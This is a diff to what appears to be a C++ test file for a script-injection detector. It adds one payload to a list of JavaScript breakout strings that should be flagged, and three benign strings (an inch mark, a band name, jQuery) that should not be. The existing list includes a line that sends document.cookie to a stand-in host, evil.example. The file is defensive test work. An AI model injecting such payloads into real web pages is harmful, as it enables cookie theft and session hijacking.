@@ -94,6 +94,7 @@ const DetectorCase kScripts[] = {
     {"');fetch('//evil.example/'+document.cookie);//", "a call closed first"},
     {"';window.onerror=alert;throw 1//", "an assignment"},
     {"';top['al'+'ert'](1)//", "a call by a built name"},
+    {"';alert/**/(1)//", "a comment before the parenthesis"},
 };
 
 const DetectorCase kOrdinary[] = {
@@ -141,6 +142,9 @@ const DetectorCase kOrdinary[] = {
     {"10:30", "a time"},
     {"key:value", "a pair"},
     {"Re: your order", "a subject"},
+    {"24\" - width (cm)", "an inch mark, a dash and a parenthesis"},
+    {"Guns N' - Roses (Live)", "an apostrophe, a dash and a parenthesis"},
+    {"$(document).ready(function () {})", "jQuery in a code search"},
     {"AT&T", "an ampersand"},
 };
 
